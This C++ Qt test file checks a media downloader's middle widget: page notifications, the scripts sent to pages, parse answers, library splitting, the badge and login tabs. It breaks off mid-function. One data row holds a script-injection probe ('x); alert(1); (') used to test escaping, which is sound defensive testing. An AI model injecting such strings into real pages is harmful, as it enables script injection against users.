// The middle area's answers to its web pages and to the download library:
// the page notifications with their scripts, parse answers, the library at
// start, the count badge, help, guides, the web frame and the page hooks.
// The web frame is a web view (SONGVANE_TEST_NEEDS_DISPLAY).
#include "account/User.h"
#include "browser/CookiesManage.h"
#include "browser/LinkWebEnginePage.h"
#include "browser/MulLinkWebBrowser.h"
#include "browser/LinkWebBrowser.h"
#include "browser/WebBridge.h"
#include "browser/WebFunctions.h"
#include "core/AppColor.h"
#include "core/Config.h"
#include "core/InitSkin.h"
#include "core/LinkTranslatorManage.h"
#include "core/StoragePath.h"
#include "downloads/DownloadedMainWd.h"
#include "downloads/DownloadedWd.h"
#include "downloads/DownloadingOperateWd.h"
#include "downloads/DownloadingWd.h"
#include "mainwindow/HowToDownload10.h"
#include "mainwindow/HowToDownloadForSites10.h"
#include "mainwindow/MainMidWidget.h"
#include "lyrics/LRCUrlConfig.h"
#include "mainwindow/Pages.h"
#include "tests/engine/FakeLibraryModel.h"
#include "tests/support/AccountRecord.h"
#include "tests/support/ClientConfigReply.h"
#include "tests/support/PageScript.h"
#include "tests/support/TestEnvironment.h"
#include "widgets/DownloadCompleteTips.h"
#include "widgets/FolderChooser.h"
#include "widgets/ModalAnswer.h"
#include "widgets/OpenFrameWebview.h"

#include <QDesktopServices>
#include <QDir>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QGuiApplication>
#include <QLabel>
#include <QPointer>
#include <QPushButton>
#include <QScreen>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTimer>
#include <QWebEngineCookieStore>
#include <QWebEngineProfile>
#include <QWebEngineView>

#include <memory>

namespace {

using Scripts = QVector<QPair<int, QString>>;

// A folder name no script may take as code.
QString awkwardText()
{
    // The text mixes what could break a script string: both kinds of quote, a backslash, a line
    // feed and U+2028, which JSON allows as it stands but JavaScript before ES2019 takes as a line
    // end inside a string. Whatever quoting a script is built with, one of these ends the string
    // early if it goes in unescaped.
    return QStringLiteral("it's \"a\" \\ folder\n") + QChar(0x2028) + QStringLiteral("end");
}

// The text the page reads from the one argument of a script call.
QString argumentOf(const QString &script, const QString &function)
{
    // Cuts the function name with its bracket off the front and two characters off the end, then
    // reads the rest as JSON. From window.searchResult("lofi"); that leaves "lofi" with its
    // quotes. Nothing checks that the script begins with `function`, so a caller has to pick the
    // right one.
    QString arg = script;
    arg.remove(0, function.size() + 1);
    arg.chop(2); // ");"
    // The argument is wrapped in brackets because a JSON document needs an array or an object at
    // its top. Text that was escaped badly makes the parse fail, and the caller then gets the
    // whole script back in the "unreadable" text, which shows up in the failed comparison.
    const QJsonDocument document = QJsonDocument::fromJson(QStringLiteral("[%1]").arg(arg).toUtf8());
    return document.isArray() ? document.array().at(0).toString() : QStringLiteral("<unreadable: %1>").arg(script);
}

} // namespace

// Links handed to the desktop, recorded instead of opened.
class UrlRecorder : public QObject
{
    Q_OBJECT
public:
    // Filled through the desktop's URL handlers, which are registered once for the whole run, so
    // init() empties it before each test.
    QList<QUrl> opened;
public slots:
    // QDesktopServices finds this slot by its name as text, so the name, the single QUrl argument
    // and the place under "public slots" belong together with the setUrlHandler() calls in
    // initTestCase().
    void open(const QUrl &url) { opened << url; }
};

// Makes the list usable as a test data column and with QFETCH. The macro has to stand at global
// scope, hence its place after the unnamed namespace that holds the alias.
Q_DECLARE_METATYPE(Scripts)

class TestMidAreaNotify : public QObject
{
    Q_OBJECT

private:
    // Stands in for the download library. It is started once and shared by all tests, so handlers
    // and recorded calls live on until init() or cleanup(), or the test itself, clears them.
    FakeLibraryModel m_world;
    std::unique_ptr<MainMidWidget> m_mid;
    // Records each script the bridge is asked to run, as page id and text. init() makes it after
    // the middle area, so scripts sent while that is being built are not in it.
    std::unique_ptr<QSignalSpy> m_scripts;
    UrlRecorder m_urls;
    QTemporaryDir m_dir;

    WebBridge *bridge() const { return WebBridge::Instance(); }
    // Found by object name below the middle area, so the name must stay the same in the widget's
    // code, and the result is null before the child exists.
    MulLinkWebBrowser *sites() const { return m_mid->findChild<MulLinkWebBrowser *>(QStringLiteral("mid_siteswd")); }
    QLabel *badgeLabel() const { return m_mid->findChild<QLabel *>(QStringLiteral("mid_download_number")); }

    // Turns the recorded signal arguments into pairs that QCOMPARE can check as one list, so a
    // test sees the page ids, the texts, their number and their order at once.
    Scripts scripts() const
    {
        Scripts all;
        for (const QList<QVariant> &call : *m_scripts)
            all << qMakePair(call.at(0).toInt(), call.at(1).toString());
        return all;
    }
    // Calls the slot directly, as if a page had sent the notification, and drops the earlier
    // scripts first. What scripts() gives afterwards belongs to this notification, so a test that
    // needs older ones has to copy them before.
    void notify(const QString &key, const QJsonValue &value = QJsonValue())
    {
        m_scripts->clear();
        m_mid->onWebJsNotify(key, value);
    }
    // Sets which page the bridge takes as the current one. Some answers depend on it: the same
    // "detail-url" is answered for page -1 after the sites page was shown and for page 2 after the
    // search page.
    void showPage(int pageId) { bridge()->setShowCurrentPageHistory(pageId, false); }
    // A file of one byte in the test folder; empty when it cannot be made.
    QString fileThere(const QString &name) const
    {
        // QVERIFY returns without a value, so it cannot be used in a function that gives one back.
        // A failure is reported as an empty path instead.
        const QString path = m_dir.filePath(name);
        QFile file(path);
        if (!file.open(QIODevice::WriteOnly) || file.write("x") != 1)
            return QString();
        return path;
    }
    // A library record of a kind, with its file's path.
    static LibraryItemPtr item(int id, int location, const QString &path)
    {
        // Sets just the fields the split looks at first; a test that needs an address, a format or
        // a quality adds them itself. An empty path stands for a task that has no file yet.
        LibraryItemPtr it(new LibraryItem);
        it->fileId = id;
        it->medialocation = location;
        it->filePath = path;
        it->title = QStringLiteral("item %1").arg(id);
        return it;
    }

private slots:
    void initTestCase()
    {
        // Everything here lasts for all tests. The wrapper and the bridge have to be up before
        // init() builds a middle area and a spy on the bridge, and the delays are static, so they
        // are set before the first widget exists.
        QVERIFY(InitSkin());
        QVERIFY(m_dir.isValid());
        m_world.startWrapper();
        WebBridge::initWebBridge(nullptr);
        MainMidWidget::setStartDelays(0, 0);
        MainMidWidget::setPageFrameDelay(0);
        // With these handlers QDesktopServices::openUrl() ends in m_urls and not in a real
        // program. "file" and "javascript" are registered too, although the tests expect such
        // links to be refused: if one got through, it would be recorded and the check for an empty
        // list would fail.
        for (const char *scheme : {"http", "https", "mailto", "file", "javascript"})
            QDesktopServices::setUrlHandler(QLatin1String(scheme), &m_urls, "open");
    }

    void init()
    {
        // Each test and each data row gets its own middle area. The calls of the fake library are
        // cleared last, so that those made while the widget was built are not counted by the test.
        Config::Instance()->setShowSitesDownloadTip(false);
        m_mid = std::make_unique<MainMidWidget>();
        m_scripts = std::make_unique<QSignalSpy>(bridge(), &WebBridge::toRunJs);
        m_urls.opened.clear();
        m_world.fake.clearCalls();
    }

    void cleanup()
    {
        // The answerers go first, since many of them hold references to local variables of the
        // test that has just ended. The fake library is then left to finish its work while the
        // middle area still exists, and the stored records are dropped last, so the next test
        // starts without them.
        ModalAnswer::setAnswerer({});
        FolderChooser::setFolderAnswer({});
        FolderChooser::setSaveAnswer({});
        m_world.fake.setHandler("parseUtubedlUrl", {});
        m_world.fake.waitIdle();
        m_scripts.reset();
        m_mid.reset();
        DataManage::DeleteInstance();
    }

    void cleanupTestCase()
    {
        // The handlers point at m_urls, a member of this object, so they are taken back before it
        // goes.
        for (const char *scheme : {"http", "https", "mailto", "file", "javascript"})
            QDesktopServices::unsetUrlHandler(QLatin1String(scheme));
        QVERIFY(m_world.stopWrapper());
    }

    // --- parse answers ----------------------------------------------------------

    void parseAnswers_data()
    {
        QTest::addColumn<int>("code");
        QTest::addColumn<QString>("response");
        QTest::addColumn<int>("page");
        QTest::addColumn<Scripts>("expected");
        QTest::addColumn<bool>("toSites");
        const QString json = QStringLiteral("{\"title\":\"a\"}");
        // An answer that is JSON is put into the script as it is, so the page gets an object. The
        // second argument is the index the request was made with, 3 in all these rows.
        QTest::newRow("answer") << 200 << json << 2 << Scripts{{2, "window.detailInfo.get({\"title\":\"a\"}, 3);"}}
                                << false;
        QTest::newRow("page -1 runs nothing") << 200 << json << -1 << Scripts{} << false;
        QTest::newRow("429 opens the text and still tells the page")
            << 429 << QStringLiteral("https://verify.example/") << 0
            << Scripts{{0, "window.detailInfo.get(\"https://verify.example/\", 3);"}} << true;
        // Put in without quotes, this text would close the call after "x" and run an alert of its
        // own. As a quoted string it stays a single argument.
        QTest::newRow("text that is no JSON stays text")
            << 500 << QStringLiteral("x); alert(1); (") << 2
            << Scripts{{2, "window.detailInfo.get(\"x); alert(1); (\", 3);"}} << false;
        // Guards against filling the script with two arg() calls in a row: the second would also
        // replace the "%2" that came with the answer, and with index 3 the title would read "1003
        // sure".
        QTest::newRow("a marker in the answer stays text")
            << 200 << QStringLiteral("{\"title\":\"100%2 sure\"}") << 2
            << Scripts{{2, "window.detailInfo.get({\"title\":\"100%2 sure\"}, 3);"}} << false;
    }

    void parseAnswers()
    {
        QFETCH(int, code);
        QFETCH(QString, response);
        QFETCH(int, page);
        QFETCH(Scripts, expected);
        QFETCH(bool, toSites);
        // Starts from a known page that is recorded in the history, so that a change to the sites
        // page shows in currentPageId() and the history can be compared with exactly one entry.
        m_mid->onSwitchToPage(MainMidWidget::Home, true);
        // Switching the page may run scripts of its own; they must not mix with those of the
        // answer.
        m_scripts->clear();
        m_mid->onParseUtubedlUrl(9, code, response, page, 3);
        QCOMPARE(scripts(), expected);
        QCOMPARE(m_mid->currentPageId() == MainMidWidget::Sites, toSites);
        // Not recorded.
        QCOMPARE(m_mid->pageHistory(), QVector<int>{MainMidWidget::Home});
        // With code 429 the answer's text is itself the address to open, so the tab has to show
        // exactly that text.
        if (toSites)
            QCOMPARE(sites()->currentWebWd()->url(), response);
    }

    // A search result row asks with page 0 and index 0; its answer reaches the
    // middle area like any other, and the page asking with "detail-url" on
    // the site browser gets -1 and the stored download index.
    void parseRequestsOfRowsAndPages()
    {
        // The handler answers each request with its own id, so every parse succeeds at once with
        // {"ok":1}. The checks still wait for the answer's signal and do not expect it on return
        // from the request.
        m_world.fake.setHandler("parseUtubedlUrl", [this](const FakeQuarrioCall &call) {
            m_world.fake.fireParse(call.id, 200, "{\"ok\":1}");
            return call.id;
        });
        QSignalSpy answers(Quarrioutil::Instance(), &Quarrioutil::sParseUtubedlUrl);
        Quarrioutil::Instance()->ParseUtubedlUrl(QStringLiteral("https://video.example/v/1"), 0, 0, false);
        QTRY_COMPARE(answers.size(), 1);
        QTRY_VERIFY(scripts().contains(qMakePair(0, QStringLiteral("window.detailInfo.get({\"ok\":1}, 0);"))));

        // The index is stored and stays in force: both "detail-url" requests below are answered
        // with 3, although it is sent once.
        notify(QStringLiteral("download-index"), QJsonObject{{"index", 3}});
        showPage(MainMidWidget::Sites);
        notify(QStringLiteral("detail-url"), QJsonObject{{"url", "https://video.example/v%202"}});
        QTRY_COMPARE(answers.size(), 2);
        // Arguments 3 and 4 of the signal are the page and the index, in the order in which
        // onParseUtubedlUrl() takes them.
        QCOMPARE(answers.last().at(3).toInt(), -1);
        QCOMPARE(answers.last().at(4).toInt(), 3);
        // The address is decoded once before it reaches the library: in "v%202" the "%20" is a
        // blank and the last 2 is part of the name, which gives "v 2".
        QCOMPARE(m_world.fake.calls("parseUtubedlUrl").last().text(0), QByteArray("https://video.example/v 2"));

        showPage(WebFunctions::kSearchPageId);
        notify(QStringLiteral("detail-url"), QJsonObject{{"url", "https://video.example/v/3"}});
        QTRY_COMPARE(answers.size(), 3);
        QCOMPARE(answers.last().at(3).toInt(), 2);
        QCOMPARE(answers.last().at(4).toInt(), 3);
    }

    // --- the library at start -----------------------------------------------------

    void libraryAtStartIsSplit()
    {
        const QString present = fileThere(QStringLiteral("present.mp3"));
        QVERIFY(!present.isEmpty());
        // Newest first, as the model gives it.
        const LibraryItemPtr newerTask = item(4, FILE_DOWNLOADING_VIDEO, QString());
        const LibraryItemPtr task = item(1, FILE_DOWNLOADING_MUSIC, QString());
        const LibraryItemPtr have = item(2, FILE_MUSIC, present);
        // This path lies in the test folder, but no file is made there, so the record counts as a
        // finished download whose file has gone.
        const LibraryItemPtr gone = item(3, FILE_MUSIC, m_dir.filePath(QStringLiteral("gone.mp3")));
        // A song played in the lyrics workspace, filed as earlier versions
        // filed it: no download task.
        const LibraryItemPtr played = item(5, FILE_DOWNLOADING_MUSIC, QString());
        // What sets this record apart from the two tasks is its source: the path of a file that is
        // there, where a download would have a web address. It must not be started again as a
        // download.
        played->sourceUrl = present;
        const MainMidWidget::LibraryAtStart split =
            MainMidWidget::splitLibrary({played, newerTask, task, have, gone, LibraryItemPtr()});
        // The unfinished tasks come out in the reverse of the order given, oldest first: records 4
        // and 1 went in, 1 and 4 come out. The null pointer at the end of the input must show up
        // in none of the lists.
        QCOMPARE(split.unfinished, (QList<LibraryItemPtr>{task, newerTask}));
        QCOMPARE(split.existing, QVector<LibraryItemPtr>{have});
        // This list keeps the order given and also holds the unfinished tasks, since they have no
        // file either. A record can therefore be in two of the lists at once.
        QCOMPARE(split.missing, (QVector<LibraryItemPtr>{played, newerTask, task, gone}));
    }

    // The real views get their share: the task to the downloading list, the
    // file that is there to the library; the vanished-file check waits while
    // anything downloads.
    void libraryReachesTheViews()
    {
        const QString present = fileThere(QStringLiteral("kept.mp3"));
        QVERIFY(!present.isEmpty());
        const LibraryItemPtr task = item(901, FILE_DOWNLOADING_MUSIC, QString());
        const LibraryItemPtr have = item(902, FILE_MUSIC, present);
        const LibraryItemPtr gone = item(903, FILE_MUSIC, m_dir.filePath(QStringLiteral("never.mp3")));
        m_mid->onAllLibraryData({task, have, gone});

        QCOMPARE(m_mid->downloadingWd()->recordCount(), 1);
        QVERIFY(m_mid->downloadingWd()->getDownloadWdItemsInfo(901));
        QCOMPARE(m_mid->downloadedWd()->allPage()->getDownloadedItems(), QList<LibraryItemPtr>{have});

        // The file is removed after the library took it in. With a download count of 1 the check
        // must leave the entry alone, and with 0 the same check drops it, so the count is what
        // decides.
        QVERIFY(QFile::remove(present));
        m_mid->onDownloadingCountChanged(1);
        m_mid->onCheckInvalidFiles();
        QCOMPARE(m_mid->downloadedWd()->allPage()->getDownloadedItems().size(), 1);
        m_mid->onDownloadingCountChanged(0);
        m_mid->onCheckInvalidFiles();
        QTRY_VERIFY(m_mid->downloadedWd()->allPage()->getDownloadedItems().isEmpty());
    }

    // A batch answer that needs a log-in re-parses the waiting tasks only
    // when the site of its page is logged in already.
    void batchLoginAnswerReparsesWhenLoggedIn()
    {
        const LibraryItemPtr waiting = item(950, FILE_DOWNLOADING_MUSIC, QString());
        m_mid->onAllLibraryData({waiting});
        QCOMPARE(m_mid->downloadingWd()->recordCount(), 1);
        // The middle area works on this same object, so the mark set here shows whether an answer
        // touched the task: it stays -1 when nothing is parsed again and turns 0 when the task is
        // taken up.
        waiting->loginWaitMark = -1;
        // "param" is a number sent as text, and so is the error code. The site to check comes from
        // "source_url", which is why the cookie below is stored for login.example.
        const QByteArray answer = R"({"ext":"","param":"12","downloadInfo":{"code":{"error":"10003",)"
                                  R"("redirect_url":"r","source_url":"https://login.example/v/1"}}})";

        m_mid->onRequestFromRemoteWwebServer(77, 200, QString::fromUtf8(answer));
        QCOMPARE(waiting->loginWaitMark, -1);

        // The fake library now takes any cookie for a log-in cookie, so one cookie in the site's
        // store is enough. The QVERIFY below makes sure of that before the same answer is sent a
        // second time.
        m_world.fake.setHandler("isLoginCookiesTagMatched", [](const FakeQuarrioCall &) { return 1; });
        CookiesManage::Instance()->getCookieInfo(QStringLiteral("login.example"))
            ->pushCookies(QStringLiteral("sid"), QStringLiteral("1"));
        QVERIFY(CookiesManage::Instance()->isLogin(QStringLiteral("https://login.example/v/1")));
        m_mid->onRequestFromRemoteWwebServer(78, 200, QString::fromUtf8(answer));
        QCOMPARE(waiting->loginWaitMark, 0);

        // A "param" that is no number, and an answer that is no object.
        m_mid->onRequestFromRemoteWwebServer(79, 200, QStringLiteral("{\"ext\":\"\",\"param\":\"x\"}"));
        m_mid->onRequestFromRemoteWwebServer(80, 200, QStringLiteral("[1]"));
        // The handler and the cookie belong to objects that outlive this test. Left in place, they
        // would make the site look logged in to later tests.
        m_world.fake.setHandler("isLoginCookiesTagMatched", {});
        CookiesManage::Instance()->getCookieInfo(QStringLiteral("login.example"))
            ->removeCookies(QStringLiteral("sid"));
    }

    // A private video's log-in, end to end: the row's log-in button opens
    // the site's log-in page; once the site's log-in cookie is there, a
    // finished load replays the re-parse of the item with the site's
    // cookies and shows the downloading list.
    void privateVideoLogInReparsesTheItem()
    {
        const LibraryItemPtr task = item(960, FILE_DOWNLOADING_VIDEO, QString());
        task->sourceUrl = QStringLiteral("https://www.private.example/watch?v=960");
        task->redirectUrl = QStringLiteral("https://accounts.private.example/sign-in");
        task->format = QStringLiteral("mp4");
        task->quality = 720;
        DataManage::Instance()->saveDownloadingLibraryItem(task);
        m_mid->onAllLibraryData({task});
        DownloadingOperateWd *row = nullptr;
        // The list makes its rows itself, so the row is looked up by the id of its record.
        for (DownloadingOperateWd *candidate : m_mid->downloadingWd()->findChildren<DownloadingOperateWd *>())
            if (candidate->fileId() == 960)
                row = candidate;
        QVERIFY(row);
        // No parse has failed in this test, so the row is put by hand into the state that such a
        // failure leaves, which is where its log-in button is of use.
        row->setErrorCode(100032);
        row->setStatusText(QStringLiteral("Error Code(100032): private"), true);
        // Away from the lists first, so that the sites page seen after the click can come from the
        // button alone.
        m_mid->onSwitchToPage(MainMidWidget::Home, true);

        row->findChild<QPushButton *>(QStringLiteral("downloading_login_btn"))->click();
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Sites));

        CookiesManage *store = CookiesManage::Instance();
        store->setReplayDelay(0);
        // Text 1 of the call is the cookie's name: just the cookie "SID" counts as a log-in, so
        // other cookies the store may hold do not start the replay.
        m_world.fake.setHandler("isLoginCookiesTagMatched",
                                [](const FakeQuarrioCall &call) { return call.text(1) == "SID"; });
        m_world.fake.clearCalls();
        // The log-in page has loaded; the user has not logged in yet.
        store->onDownloadComplete(task->redirectUrl);
        // Checks that something does not happen, so it has to wait a little: with a replay delay
        // of 0, a parse started too early would have been counted by then.
        QTest::qWait(50);
        QCOMPARE(m_world.fake.count("parseUrl"), 0);

        store->loadAllCookies();
        QNetworkCookie login("SID", "signed-in");
        // The leading dot makes the cookie valid for all hosts below private.example. It is set on
        // the accounts host and has to be sent along for the video on the www host.
        login.setDomain(QStringLiteral(".private.example"));
        login.setPath(QStringLiteral("/"));
        // The signal is sent by hand in place of a real log-in. It has to come before the finished
        // load below, since the load is what makes the store look for the log-in cookie and replay
        // the request.
        emit QWebEngineProfile::defaultProfile()->cookieStore()->cookieAdded(login);
        store->onDownloadComplete(QStringLiteral("https://accounts.private.example/signed-in"));
        QTRY_COMPARE(m_mid->currentPageId(), int(MainMidWidget::Downloading));
        QTRY_COMPARE(m_world.fake.count("parseUrl"), 1);
        // Of the call's arguments, 1 is the item's source address, 6 the cookies as "name=value"
        // and 8 the record's id as text.
        const FakeQuarrioCall parse = m_world.fake.calls("parseUrl").first();
        QCOMPARE(parse.text(1), task->sourceUrl.toUtf8());
        QCOMPARE(parse.text(6), QByteArray("SID=signed-in"));
        QCOMPARE(parse.text(8), QByteArray("960"));

        m_world.fake.setHandler("isLoginCookiesTagMatched", {});
        // Takes the cookie out of the store again, so that later tests do not find this site
        // logged in.
        emit QWebEngineProfile::defaultProfile()->cookieStore()->cookieRemoved(login);
    }

    // Help opens the help centre's guide section in the system browser.
    void helpOpensTheGuideSection()
    {
        // The configuration object is shared by the whole program, so it is emptied before the
        // test's own address goes in and again afterwards. The section "#h2-2" is not part of the
        // configured address; toHelp() adds it.
        LRCUrlConfig::Instance()->resetForTest();
        LRCUrlConfig::Instance()->parseConfig(
            clientConfigReply(QJsonObject{{"helpUrl", QStringLiteral("https://help.example/guide")}}));
        m_mid->toHelp();
        LRCUrlConfig::Instance()->resetForTest();
        QCOMPARE(m_urls.opened, QList<QUrl>{QUrl(QStringLiteral("https://help.example/guide#h2-2"))});
    }

    // --- the count badge ----------------------------------------------------------

    void badge_data()
    {
        QTest::addColumn<int>("count");
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("fontSize");
        // The rows lie on both sides of the limit: 99 is still written out in the larger font,
        // while from 100 on the text is "99+", one character longer, in the smaller font.
        QTest::newRow("1") << 1 << "1" << "12px";
        QTest::newRow("99") << 99 << "99" << "12px";
        QTest::newRow("100") << 100 << "99+" << "10px";
        QTest::newRow("150") << 150 << "99+" << "10px";
    }

    void badge()
    {
        QFETCH(int, count);
        QFETCH(QString, text);
        QFETCH(QString, fontSize);
        m_mid->onDownloadingCountChanged(count);
        // isHidden() asks about the label's own state. The middle area is not shown in this test,
        // so isVisible() would be false whatever the badge does.
        QVERIFY(!badgeLabel()->isHidden());
        QCOMPARE(badgeLabel()->text(), text);
        const QString style = badgeLabel()->styleSheet();
        QVERIFY2(style.contains(QStringLiteral("font-size: ") + fontSize), qPrintable(style));
        // The semicolon belongs to the check: without it, a longer value that begins with the same
        // colour would pass too.
        QVERIFY(style.contains(QStringLiteral("background-color: ") + AppColor::Instance()->badge() + QLatin1Char(';')));
        QVERIFY(style.endsWith(QLatin1String("#FFFFFF")));
        // The label's own style ends with white text, while these arguments give the dark text, so
        // both endings of the style are covered. The function is static and can be asked without a
        // widget.
        QCOMPARE(MainMidWidget::badgeStyle(count, QStringLiteral("Zorvik"), QStringLiteral("red"))
                     .endsWith(QLatin1String("rgba(16, 20, 23, 1)")),
                 true);

        m_mid->onDownloadingCountChanged(0);
        QVERIFY(badgeLabel()->isHidden());
    }

    void badgeMovesForGerman()
    {
        LinkTranslatorManage::Instance()->changeLanguage(QStringLiteral("de"));
        // changeLanguage() may not take effect when the build lacks the translation, so the
        // language is read back before the position is checked.
        if (LinkTranslatorManage::Instance()->currentLanguage() != QLatin1String("de"))
            QSKIP("no German translation in this build");
        m_mid->onDownloadingCountChanged(5);
        QCOMPARE(badgeLabel()->x(), 150);
        // The language is shared by all tests, and many of them compare English texts, so it is
        // set back here.
        LinkTranslatorManage::Instance()->changeLanguage(QStringLiteral("en"));
    }

    void allDoneTip()
    {
        Config::Instance()->setSettingShowNotificationWhenDownloaded(false);
        m_mid->onAllTaskFinished();
        QVERIFY(!qobject_cast<DownloadCompleteTips *>(QApplication::activeWindow()));
        int before = 0;
        // Adds up the tips on the screen by looking through all top-level windows, since the
        // middle area offers no way to reach a tip. Each visible tip adds 1 to the count.
        for (QWidget *each : QApplication::topLevelWidgets())
            before += qobject_cast<DownloadCompleteTips *>(each) && each->isVisible();
        QCOMPARE(before, 0);

        Config::Instance()->setSettingShowNotificationWhenDownloaded(true);
        m_mid->onAllTaskFinished();
        // The tip has no parent and deletes itself once closed. The guarded pointer turns null at
        // that moment, which is what the last check waits for.
        QPointer<DownloadCompleteTips> tip;
        for (QWidget *each : QApplication::topLevelWidgets()) {
            if (auto *t = qobject_cast<DownloadCompleteTips *>(each))
                tip = t;
        }
        QVERIFY(tip);
        QVERIFY(tip->isVisible());
        QVERIFY(!tip->parent());
        tip->close();
        QTRY_VERIFY(!tip);
    }

    // --- notifications --------------------------------------------------------------

    void scriptsOfKeys_data()
    {
        QTest::addColumn<QString>("key");
        QTest::addColumn<QJsonValue>("value");
        QTest::addColumn<Scripts>("expected");
        // These rows fix the exact text, without a semicolon at the end. A progress that is no
        // number, or a value that is no object, reads as 0 and still reaches page 16.
        QTest::newRow("progress") << "progress-update" << QJsonValue(QJsonObject{{"progress", 42}})
                                  << Scripts{{16, "window.progress(42)"}};
        QTest::newRow("progress as text") << "progress-update" << QJsonValue(QJsonObject{{"progress", "abc"}})
                                          << Scripts{{16, "window.progress(0)"}};
        QTest::newRow("keys are case-sensitive") << "Download" << QJsonValue(QJsonObject{{"url", "x"}}) << Scripts{};
        QTest::newRow("unknown key") << "no-such-key" << QJsonValue(QJsonObject{}) << Scripts{};
        QTest::newRow("value no object") << "progress-update" << QJsonValue(7) << Scripts{{16, "window.progress(0)"}};
        QTest::newRow("user-name") << "user-name" << QJsonValue() << Scripts{};
        QTest::newRow("is-first-tip1") << "is-first-tip1" << QJsonValue() << Scripts{};
    }

    void scriptsOfKeys()
    {
        QFETCH(QString, key);
        QFETCH(QJsonValue, value);
        QFETCH(Scripts, expected);
        notify(key, value);
        QCOMPARE(scripts(), expected);
    }

    void searches()
    {
        QSignalSpy text(m_mid.get(), &MainMidWidget::searchTextUpdate);
        // Combines the awkward characters with a length of more than 10000, so that neither
        // escaping nor length may change the keyword. The line feed inside has to survive; just
        // the blanks around the keyword are cut off.
        const QString keyword = awkwardText() + QString(10000, QLatin1Char('k'));
        notify(QStringLiteral("to-search"), QJsonObject{{"search", QStringLiteral("  ") + keyword + QStringLiteral(" ")}});
        QCOMPARE(text.size(), 1);
        QCOMPARE(text.first().first().toString(), keyword.trimmed());
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Search));
        QCOMPARE(m_mid->pageHistory().last(), int(MainMidWidget::Search));
        QCOMPARE(scripts().size(), 1);
        QCOMPARE(scripts().first().first, 2);
        QCOMPARE(argumentOf(scripts().first().second, QStringLiteral("window.searchResult")), keyword.trimmed());

        // The search page reports ready: the stored text goes to it unchanged.
        WebFunctions::setSearchPageReady(false);
        notify(QStringLiteral("search_page_ready"));
        QVERIFY(WebFunctions::isSearchPageReady());
        // The notification carries no keyword, so the text has to come from what the search before
        // it stored. The ready flag was cleared just before, because it is shared and may already
        // be set from an earlier test.
        QCOMPARE(argumentOf(scripts().last().second, QStringLiteral("window.searchResult")), keyword.trimmed());

        // An encoded keyword is decoded.
        m_scripts->clear();
        m_mid->onSearchKeyword(QStringLiteral("lofi%20beats"));
        QCOMPARE(scripts(), (Scripts{{2, "window.searchResult(\"lofi beats\");"}}));
    }

    // "openBrowser" and a log-in request each open a tab on the sites page
    // that shows their page (a new tab asked for loads 500 ms later, fired
    // here by name).
    void openBrowserTabs()
    {
        // Checks two things: that the tab was given this address, and that the page behind it has
        // come to show it, for which it waits up to 30 seconds.
        auto shows = [this](const QString &url) {
            LinkWebBrowser *tab = sites()->currentWebWd();
            return tab && tab->url() == url
                && QTest::qWaitFor([&] { return bridge()->url(tab->pageId()) == QUrl(url); }, 30000);
        };
        // Restarts the waiting timers with 0 ms instead of sitting out their delay, then waits
        // until they are gone. It gives false when there was no timer at all, so it also proves
        // that the load had been put off.
        auto fireDeferred = [this] {
            const QList<QTimer *> timers = sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer"));
            for (QTimer *timer : timers)
                timer->start(0);
            return !timers.isEmpty()
                && QTest::qWaitFor([&] { return sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer")).isEmpty(); });
        };
        // The first tab shows the sites page.
        QTRY_VERIFY_WITH_TIMEOUT(!sites()->currentWebWd()->isBlank(), 30000);
        // Taken after the first tab is ready. The four requests below are each expected to add one
        // tab to this number.
        const int tabs = sites()->tabCount();
        // Only the text "true" asks for a new tab; the current tab shows
        // the sites page, so the link gets a new tab at once.
        notify(QStringLiteral("openBrowser"), QJsonObject{{"link", "https://a.example/"}, {"new_tab", true}});
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Sites));
        // The sites page is shown without being recorded, unlike after "to-sites", so going back
        // does not lead to it.
        QVERIFY(m_mid->pageHistory().isEmpty());
        QCOMPARE(sites()->tabCount(), tabs + 1);
        // With no timer waiting, the load was started at once and fireDeferred() is not needed,
        // nor would it succeed.
        QVERIFY(sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer")).isEmpty());
        QVERIFY(shows(QStringLiteral("https://a.example/")));

        notify(QStringLiteral("openBrowser"), QJsonObject{{"link", "https://b.example/"}, {"new_tab", "true"}});
        QCOMPARE(sites()->tabCount(), tabs + 2);
        QVERIFY(fireDeferred());
        QVERIFY(shows(QStringLiteral("https://b.example/")));

        // Without a new tab asked for: the current tab shows a page, so a
        // new one is made at once.
        notify(QStringLiteral("openBrowser"), QJsonObject{{"link", "https://c.example/"}, {"new_tab", false}});
        QCOMPARE(sites()->tabCount(), tabs + 3);
        QVERIFY(sites()->findChildren<QTimer *>(QStringLiteral("deferredLoadTimer")).isEmpty());
        QVERIFY(shows(QStringLiteral("https://c.example/")));

        // A log-in request.
        m_mid->onSwitchToPage(MainMidWidget::Home, true);
        // The signal is sent in place of a row's log-in button. It opens its tab with the put-off
        // load, like "new_tab" with the text "true".
        emit CookiesManage::Instance()->toWebLogin(QStringLiteral("https://login.example/signin"));
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Sites));
        QCOMPARE(sites()->tabCount(), tabs + 4);
        QVERIFY(fireDeferred());
        QVERIFY(shows(QStringLiteral("https://login.example/signin")));
    }

    void pageClose()
    {
        // Starts on a page other than Home and with the ready flag cleared, so that each change
        // checked below must come from the notification.
        m_mid->onSwitchToPage(MainMidWidget::Downloading, true);
        WebFunctions::setSearchPageReady(false);
        notify(QStringLiteral("page-close"));
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Home));
        QCOMPARE(m_mid->pageHistory().last(), int(MainMidWidget::Home));
        QVERIFY(WebFunctions::isSearchPageReady());
        QVERIFY(scripts().contains(qMakePair(16, QStringLiteral("window.userReload()"))));

        // With the web frame shown it steps back in the frame's page instead.
        m_mid->openFrame(QStringLiteral("https://frame.example/"), false);
        QVERIFY(m_mid->openFrameWidget()->isVisible());
        // Again away from Home: if the middle area and not the frame took the notification, the
        // page would change to Home and the comparison below would fail.
        m_mid->onSwitchToPage(MainMidWidget::Downloading, true);
        notify(QStringLiteral("page-close"));
        QCOMPARE(m_mid->currentPageId(), int(MainMidWidget::Downloading));
    }

    void searchHistory()
    {
        // An empty list leaves the page as it is, and a list with one entry opens the history
